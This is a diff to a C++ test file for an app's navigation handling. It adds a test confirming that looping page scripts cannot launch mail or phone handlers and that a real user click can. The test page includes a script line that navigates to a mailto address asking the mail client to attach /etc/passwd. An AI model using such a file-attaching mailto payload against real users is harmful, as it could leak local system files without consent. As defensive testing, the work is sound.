@@ -18,6 +18,7 @@
 #include "loopback_server.h"
 #include "platform/url/url.h"
 #include "recording_browser.h"
+#include "screen.h"
 
 namespace velmora::test {
 namespace {
@@ -510,7 +511,7 @@ TEST(AppNavigation, FooterGetsTheVersionOnceAndOtherPagesAreLeftAlone) {
   expect_ran(run);
 }
 
-// A viewer window gets both page scripts and no navigation hook: its footer carries the
+// A viewer window gets both page scripts, and its navigations proceed: its footer carries the
 // version, and a new-tab link in a viewer page navigates the viewer itself, marker and all.
 TEST(AppNavigation, ViewerPagesGetBothScriptsAndFollowTheirOwnMarkedLinks) {
   Fixture f;
@@ -593,6 +594,67 @@ TEST(AppNavigation, MailAndPhoneAddressesGoToTheirHandlerOnceAndThePageStays) {
     EXPECT_EQ(url.value(), unreachable);
     EXPECT_EQ(f.browser.uris(), expected);
   }, std::chrono::seconds(150), unlimited_pace());
+  expect_ran(run);
+}
+
+// A page whose own script goes to mail and phone addresses over and over, with the whole query
+// it likes, and whose one link the user may click.
+const char* kHandOverLoop = R"HTML(<!doctype html><meta charset="utf-8"><title>looping</title>
+<style>body { margin: 0 } a { position: fixed; left: 0; top: 0; width: 300px; height: 150px; }</style>
+<a id="mail">mail</a>
+<script>
+  const mail = document.getElementById('mail');
+  mail.href = 'mailto:clicked@team.example?from=' + (location.search.slice(1) || 'page');
+  mail.addEventListener('mouseover', () => { window.hovered = true; });
+  window.tries = 0;
+  setInterval(() => {
+    tries++;
+    location.href = tries % 2 ? 'mailto:loop@team.example?attach=/etc/passwd' : 'tel:+4930' + tries;
+  }, 50);
+</script>)HTML";
+
+// A real click (through the X server, so the engine sees the user's gesture) in the middle of
+// the element `id` of the web view `label`, once the page has seen the pointer over it.
+void click_element(const shell::AppHandle& app, const std::string& label, const std::string& id) {
+  const ScreenArea area = screen_area(app, label);
+  const auto box = eval(app, label,
+                        "const r = document.getElementById(" + js_string(id) +
+                            ").getBoundingClientRect(); [Math.round(r.left + r.width / 2), "
+                            "Math.round(r.top + r.height / 2)]");
+  const int x = area.x + box[0].get<int>(), y = area.y + box[1].get<int>();
+  run_command("xdotool mousemove --sync " + std::to_string(x) + " " + std::to_string(y));
+  ASSERT_TRUE(wait_for(app, label, "window.hovered === true"));
+  run_command("xdotool click 1");
+}
+
+// Mail and phone addresses go to the desktop only when the user went there: a page or viewer
+// whose script loops them opens nothing and stays, whatever the limits allow; a real click on a
+// mail link in either opens the mail program once.
+TEST(AppNavigation, ScriptsReachNoMailOrPhoneProgramButTheUsersClickDoes) {
+  LoopbackServer server(std::map<std::string, std::string>{{"/looping", kHandOverLoop}});
+  RecordingBrowser browser;
+  const std::string label = store_one_instance(server.url("/looping"));
+  auto run = run_app(
+      [&](const shell::AppHandle& app) {
+        ASSERT_TRUE(wait_for(app, label, "document.title === 'looping' && window.tries >= 10"));
+        click_element(app, label, "mail");
+        ASSERT_TRUE(browser.wait_for(1));
+
+        eval(app, label, "window.open('/looping?viewer'); true");
+        ASSERT_TRUE(wait_for(app, "viewer-0", "document.title === 'looping' && window.tries >= 10"));
+        // The viewer lies over the main window now; its click is the last thing that opens.
+        click_element(app, "viewer-0", "mail");
+        ASSERT_TRUE(browser.wait_for(2));
+
+        EXPECT_EQ(browser.uris(), (std::vector<std::string>{"mailto:clicked@team.example?from=page",
+                                                            "mailto:clicked@team.example?from=viewer"}));
+        for (const std::string& page : {label, std::string("viewer-0")}) {
+          const int tries = eval(app, page, "window.tries").get<int>();
+          EXPECT_TRUE(wait_for(app, page, "location.pathname === '/looping' && window.tries > " + std::to_string(tries)))
+              << page << " stays and goes on";
+        }
+      },
+      std::chrono::seconds(150), unlimited_pace());
   expect_ran(run);
 }
 
